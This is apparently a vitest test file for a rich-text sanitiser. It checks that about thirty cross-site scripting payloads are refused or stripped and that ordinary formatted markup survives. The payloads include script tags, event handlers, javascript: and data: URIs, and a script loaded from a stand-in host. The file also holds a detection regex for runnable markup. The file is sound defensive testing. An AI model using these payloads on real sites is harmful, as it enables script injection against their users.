/*
 * Runs tables of sample markup through the rich-text functions. Bodies with active content must
 * make requireRichText throw, and cleanRichText alone must strip them as well; other bodies must
 * come back in an exact stored form. The rows share no state, so their order does not matter.
 */
import { describe, expect, it } from 'vitest'
import { cleanRichText, isBlankRichText, requireRichText } from './rich-text.ts'

// Payloads that run code in a browser when stored and shown as they came.
const scriptPayloads = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="x" ONERROR="alert(1)">',
  '<svg onload=alert(1)></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<body onload=alert(1)>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" java\tscript:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<form action="javascript:alert(1)"><button>x</button></form>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<p style="background:url(javascript:alert(1))" onmouseover="alert(1)">x</p>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<link rel="stylesheet" href="javascript:alert(1)">',
  '<style>@import "javascript:alert(1)";</style>',
  '<base href="javascript:alert(1)//">',
  '<template><script>alert(1)</script></template>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<p>正文</p><video><source onerror="alert(1)"></video>',
]

/** Anything a browser would run, were the markup shown as it is. */
const runnable =
  /<\s*(script|iframe|object|embed|svg|math|form|input|style|link|meta|base)\b|\son\w+\s*=|javascript:|vbscript:|data:/i

describe('rich text', () => {
  it.each(scriptPayloads)('refuses %s, and cleaning alone leaves nothing to run', (payload) => {
    // The paragraph in front keeps the body from being blank after cleaning, so a payload that
    // slipped past the check for active content would be returned, not refused as empty.
    const body = `<p>协议正文</p>${payload}`
    expect(() => requireRichText(body, '请输入内容')).toThrow('内容中含有脚本或事件代码，请删除后再提交')
    // requireRichText throws before it cleans, so the cleaner is called directly to test it
    // without the refusal's help.
    expect(cleanRichText(body)).not.toMatch(runnable)
  })

  // Read by a browser as text or as an address, never as code: cleaned, not refused.
  it.each([
    ['<scr<script>ipt>alert(1)</scr</script>ipt>', '<p>协议正文</p>ipt&gt;alert(1)ipt&gt;'],
    ['<img/src=x/onerror=alert(1)>', '<p>协议正文</p><img src="x/onerror=alert(1)" />'],
  ])('stores %s harmless', (payload, stored) => {
    // In the second row the unquoted src value runs on to the closing bracket, so onerror is part
    // of the address and not an attribute of its own.
    expect(requireRichText(`<p>协议正文</p>${payload}`, '请输入内容')).toBe(stored)
  })

  it.each([
    '<p>一、<strong>加粗</strong><em>斜体</em><u>下划线</u><s>删除</s></p>',
    '<p class="ql-align-center">居中</p><p class="ql-align-right">靠右</p><p class="ql-align-justify">两端</p>',
    '<p><img src="/files/202612/0123456789abcdef0123456789abcdef.png" alt="图像" /></p>',
    '<p><img src="https://files.example/a.png" alt="图像" width="120" /></p>',
    '<ol><li>第一条</li><li class="ql-indent-1">细则</li></ol><blockquote>引用</blockquote>',
    '<p><a href="https://law.example/c/1" title="条文">法条</a><br /></p>',
    '<table><tbody><tr><td colspan="2">金额</td></tr></tbody></table>',
  ])('keeps the formatting of %s', (html) => {
    // Equality needs samples written the way the sanitiser prints them, with double quotes and
    // self-closed br and img.
    expect(requireRichText(html, '请输入内容')).toBe(html)
  })

  it.each([
    ['<p class="ql-align-center big">x</p>', '<p class="ql-align-center">x</p>'],
    ['<p style="position:fixed;top:0">x</p>', '<p>x</p>'],
    ['<div id="app" data-x="1"><span>x</span></div>', '<div><span>x</span></div>'],
    ['<marquee>滚动</marquee>', '滚动'],
  ])('drops foreign markup from %s', (html, stored) => {
    // A foreign element loses its tags but keeps its text, as 滚动 shows; a foreign attribute or
    // class goes while its element stays.
    expect(cleanRichText(html)).toBe(stored)
  })

  it.each([
    ['<p><br></p>', true],
    ['', true],
    ['<p> &nbsp; </p><p>\n</p>', true],
    ['<p>\u3000文</p>', false],
    ['<p><img src="/files/a.png"></p>', false],
  ])('%s is blank: %s', (html, blank) => {
    // A picture counts as content without any text, while a line break, nbsp or other blank does
    // not; 文 after a wide blank still does.
    expect(isBlankRichText(html)).toBe(blank)
  })
})
